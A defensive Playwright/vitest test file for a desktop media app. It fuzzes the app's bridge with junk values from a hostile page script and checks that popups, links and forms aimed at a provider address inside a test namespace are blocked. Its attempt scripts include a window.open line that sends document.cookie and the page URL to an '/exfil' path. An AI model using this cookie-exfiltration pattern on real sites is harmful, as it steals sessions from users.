// The whole app against a hostile script in its own page: junk sent down every path to the core that the page
// can find, and new windows aimed at the provider. Needs `node scripts/build.mjs`; the window tests need root on
// Linux for the provider's network namespace, like the other black-box tests.
import { existsSync } from 'node:fs';
import type { CDPSession } from 'playwright-core';
import { chromium } from 'playwright-core';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import { findBrowser } from '../../core/platform/chromium/chromium-host.js';
import { BRIDGE_BINDING } from '../../core/shared/bridge-protocol.js';
import { callApi, startTestApp } from '../harness/app.js';
import type { TestApp } from '../harness/app.js';
import { netnsSupport, ownLeftovers, PROVIDER_ADDRESS, startProviderInNamespace } from '../harness/netns.js';
import type { NamespacedProvider } from '../harness/netns.js';
import { screenshotOnFailure } from '../harness/screenshots.js';

/**
 * These paths are relative, so they resolve against the working directory, and the tests count as
 * built only when the run starts at the root of the tree.
 */
const built = ['dist/bridge.js', 'dist/ui/index.html'].every((path) => existsSync(path));
const browser = findBrowser();
if (!built || !browser) console.log(`[hostile-page] skipped: ${built ? 'no Chromium-family browser found' : 'run `node scripts/build.mjs` first'}.`);
const support = netnsSupport();
// Stays quiet when the line above has already given a reason, so a run without a build or a
// browser logs one cause, not two.
if (built && browser && !support.ok) console.log(`[hostile-page] new-window tests skipped: the network namespace needs root on Linux (${support.reason}).`);

/**
 * The app of the current test, shared with the two hooks below. The screenshot hook gets a
 * function rather than a value because no app exists yet when it is registered.
 */
let running: TestApp | undefined;
screenshotOnFailure(() => running?.page);

afterEach(async () => {
  // A test that fails before its app has started leaves this undefined, hence the optional call.
  // Clearing it afterwards keeps the next round from closing the same app twice.
  await running?.close();
  running = undefined;
});

/** Page script run as a page script would: no automation user gesture comes with it. */
async function asPageScript(session: CDPSession, expression: string): Promise<void> {
  // Goes through a raw CDP session because Playwright's own evaluate runs code with a user
  // gesture, which would let window.open through as if the viewer had acted.
  await session.send('Runtime.evaluate', { expression, userGesture: false, awaitPromise: true });
}

// Everything a script could throw at a function: text that is no JSON, values the transport cannot carry, the
// shapes of the host's own messages and a cycle.
const JUNK = `(() => {
  const cycle = {}; cycle.self = cycle;
  return ['not json', '{', '', undefined, null, 0, -1, NaN, true, {}, [], 'x'.repeat(100000), cycle, () => 1, Symbol('junk'),
    { kind: 'events', document: 'junk' }, { kind: 'f11' }, { kind: 'invoke', channel: 'settings:get', args: 'x' },
    { kind: 'invoke', channel: 42 }, { name: '${BRIDGE_BINDING}', seq: 1, result: 'junk' }];
})()`;

describe.skipIf(!built || !browser)('a hostile page script', () => {
  let baseline: string[] = [];

  beforeAll(async () => {
    // The globals of the same kind of secure page without the app, to tell what the app adds.
    const plain = await chromium.launch({ executablePath: browser, headless: true });
    try {
      const page = await plain.newPage();
      // The request is answered by the route itself, so the reserved .invalid name never has to
      // resolve. The https scheme matters: over plain http the secure-context globals would be
      // absent from the baseline and later be taken for the app's.
      await page.route('https://baseline.invalid/', (route) => route.fulfill({ contentType: 'text/html', body: '<title>b</title>' }));
      await page.goto('https://baseline.invalid/');
      // getOwnPropertyNames also lists non-enumerable globals, which Object.keys would miss. The
      // page script below uses the same call, so the two lists compare like with like.
      baseline = await page.evaluate('Object.getOwnPropertyNames(window)');
    } finally {
      await plain.close();
    }
  });

  it('calling every global it can find with junk neither ends nor stalls the core, and lifecycle events still arrive', async () => {
    const faults: unknown[] = [];
    const record = (fault: unknown) => faults.push(fault);
    // Registered before the app starts, so faults during startup count as well. The handlers
    // collect faults from the whole test process, and the last assertion of the test demands that
    // there were none.
    process.on('unhandledRejection', record);
    process.on('uncaughtException', record);
    try {
      running = await startTestApp();
      const { page, app, window } = running;
      // The junk is inserted as source text and built inside the page, since a cycle, a function
      // or a symbol could not be passed as plain JSON. Each function found is called with 20
      // values, each alone and after every lead. With 3 names there are 5 leads, so 20 × 6 = 120
      // calls per function.
      const calls = await page.evaluate<number>(
        `(async () => {
          const baseline = ${JSON.stringify(baseline)};
          const junk = ${JUNK};
          const names = Object.getOwnPropertyNames(window).filter((name) => !baseline.includes(name));
          for (const name of ['__playwright__binding__', '__playwright__binding__controller__', '${BRIDGE_BINDING}']) {
            if (name in window && !names.includes(name)) names.push(name);
          }
          // Every function reachable from those globals, with the object it belongs to; quitting is not junk.
          const targets = [];
          const seen = new Set();
          const walk = (value, owner, path, depth) => {
            if (value === null || (typeof value !== 'object' && typeof value !== 'function') || seen.has(value) || depth > 3) return;
            // The window and the document are the page's own; what matters is what leads to the core.
            if (value === window || value instanceof Node) return;
            seen.add(value);
            if (typeof value === 'function' && path !== 'vedadezudedir.app.quit') targets.push([path, value, owner]);
            for (let level = value; level && level !== Object.prototype && level !== Function.prototype; level = Object.getPrototypeOf(level)) {
              for (const key of Object.getOwnPropertyNames(level)) {
                if (key === 'constructor' || key === 'prototype') continue;
                let item;
                try { item = value[key]; } catch { continue; }
                walk(item, value, path + '.' + key, depth + 1);
              }
            }
          };
          for (const name of names) walk(window[name], window, name, 0);
          // Alone, and after a name (of a global, a binding or a channel) as a dispatcher would take it.
          const leads = [...names, '${BRIDGE_BINDING}', 'catalog:get'];
          let count = 0;
          for (const [, fn, owner] of targets) {
            for (const value of junk) {
              for (const args of [[value], ...leads.map((lead) => [lead, value])]) {
                count += 1;
                try {
                  const result = fn.apply(owner, args);
                  if (result && typeof result.then === 'function') result.then(() => undefined, () => undefined);
                } catch {}
              }
            }
          }
          return count;
        })()`,
      );
      // Guards against an empty pass: if the walk found no functions, nothing would have been
      // called and the checks below would prove nothing.
      expect(calls).toBeGreaterThan(100);
      // The page script returns its count without awaiting the promises its calls produced, so
      // late rejections need this time to surface before the faults are judged.
      await new Promise((resolve) => setTimeout(resolve, 1000));

      expect(await callApi(page, 'app.getInfo()')).toEqual({ value: { version: '1.0.0-rc.2', platform: process.platform } });
      // The interface's own subscription still hears the core and answers at once, far inside the 2.5 s wait.
      const started = Date.now();
      // Called directly on the app object in this process, while the answer has to come from the
      // page. A page that no longer listened would show up as a long wait here.
      await app.notifyLifecycle(window, 'resume');
      expect(Date.now() - started).toBeLessThan(1500);
      expect(app.pendingLifecycleCount()).toBe(0);
      expect(window.isDestroyed()).toBe(false);
      expect(faults).toEqual([]);
    } finally {
      // Removal works by identity, so it must be the same function that was registered. Left in
      // place, it would go on swallowing faults in later tests.
      process.off('unhandledRejection', record);
      process.off('uncaughtException', record);
    }
  });
});

describe.skipIf(!built || !browser || !support.ok)('new windows from the page against the provider at 198.51.100.10', () => {
  let remote: NamespacedProvider | undefined;
  // No port is given, so every attempt goes to port 80 at the provider's address.
  const target = `http://${PROVIDER_ADDRESS}`;

  beforeAll(async () => {
    // Every path under /exfil answers a page whose own script reports that it ran.
    remote = await startProviderInNamespace({
      failures: [{ pathPrefix: '/exfil', status: 200, contentType: 'text/html', body: '<!doctype html><script>fetch("/ran-script-in-popup", { method: "POST" })</script>' }],
    });
  });

  afterAll(async () => {
    // The provider has to be closed before the leftovers are counted, or its own namespace could
    // still be among them. It is undefined when the start in beforeAll failed.
    await remote?.close();
    expect(ownLeftovers()).toEqual([]);
  });

  /** A window by window.open, a target=_blank link and a target=_blank form, each aimed at the provider. */
  const attempts = (round: string) => `(() => {
    window.open('${target}/exfil-popup?round=${round}&data=' + encodeURIComponent(document.cookie + location.href));
    const link = document.createElement('a');
    link.href = '${target}/exfil-link?round=${round}';
    link.target = '_blank';
    link.id = 'exfil-link-${round}';
    link.textContent = 'Meer';
    document.body.append(link);
    link.click();
    const form = document.createElement('form');
    form.action = '${target}/exfil-form';
    form.method = 'get';
    form.target = '_blank';
    const field = document.createElement('input');
    field.name = 'round';
    field.value = '${round}';
    form.append(field);
    document.body.append(form);
    form.submit();
  })()`;

  it('reach nothing, with and without a key press, also on a reloaded page', async () => {
    running = await startTestApp();
    const { page, host } = running;
    const session = await page.context().newCDPSession(page);
    try {
      // Right after the load, before any input.
      await asPageScript(session, attempts('fresh'));
      // After a key press, which gives the page a real user activation.
      await page.keyboard.press('a');
      // This round also leaves a link with the id exfil-link-key in the page, which the real click
      // below needs.
      await asPageScript(session, attempts('key'));
      // A trusted click on the link itself.
      await page.click('#exfil-link-key');
      // A new document of the page (the page reloads itself), again without input.
      await asPageScript(session, 'window.before = true; location.reload();');
      // The marker lives on the old document's window, so its absence proves that the new document
      // is in place. The second condition waits for the app's global, so the last round does not
      // run before the bridge is there.
      await page.waitForFunction('window.before === undefined && "vedadezudedir" in window');
      await asPageScript(session, attempts('reload'));
      // Requests start asynchronously, and an empty log read at once would say nothing.
      await new Promise((resolve) => setTimeout(resolve, 2000));
    } finally {
      // A failing detach is ignored so that it cannot replace the error of the test itself.
      await session.detach().catch(() => undefined);
    }
    // Three rounds of three attempts plus the click make ten chances, and none may appear here.
    // Mapping the entries to text makes a failure show which request got through.
    expect((await remote!.log()).map((entry) => `${entry.method} ${entry.path}`)).toEqual([]);
    // An empty log alone would not reveal a window that opened and stayed blank, so both the
    // browser's pages and the host's windows are counted.
    expect(page.context().pages()).toEqual([page]);
    expect(host.getAllWindows()).toHaveLength(1);
  });

  // With no target attribute the form navigates its own frame, so this covers navigation of the
  // existing window, not the opening of a new one.
  it('holds back a form that would take the page itself to the provider', async () => {
    running = await startTestApp();
    const { page } = running;
    const session = await page.context().newCDPSession(page);
    try {
      await asPageScript(
        session,
        `(() => {
          const form = document.createElement('form');
          form.action = '${target}/exfil-own-frame';
          form.method = 'get';
          document.body.append(form);
          form.submit();
        })()`,
      );
      // submit() only schedules the navigation and returns, so the page needs time to act on it.
      await new Promise((resolve) => setTimeout(resolve, 1500));
    } finally {
      await session.detach().catch(() => undefined);
    }
    expect((await remote!.log()).map((entry) => `${entry.method} ${entry.path}`)).toEqual([]);
    // An answer through the bridge shows that the app's own document is still loaded and working.
    expect(await callApi(page, 'app.getInfo()')).toEqual({ value: { version: '1.0.0-rc.2', platform: process.platform } });
  });

  it('still lets the interface reach the provider the normal way', async () => {
    running = await startTestApp();
    // The provider is shared by the tests of this block, so the log is emptied to make the entry
    // found below come from this test. The earlier tests expect an empty log, so this one, which
    // does make requests, has to stay after them.
    await remote!.clearLog();
    const saved = await callApi<{ host: string }>(running.page, 'playlists.save(arg)', { name: 'Thuis', type: 'xtream', serverUrl: target, username: 'demo', password: 'geheim' });
    expect(saved.value).toMatchObject({ host: PROVIDER_ADDRESS });
    expect(await callApi(running.page, 'playlists.test(arg)', { name: 'Thuis', type: 'xtream', serverUrl: target, username: 'demo', password: 'geheim' })).toMatchObject({
      value: { ok: true },
    });
    // Gives the empty logs above their meaning: the provider can be reached from here, and a
    // request that arrives is recorded.
    expect((await remote!.log()).map((entry) => entry.resource)).toContain('account');
  });
});
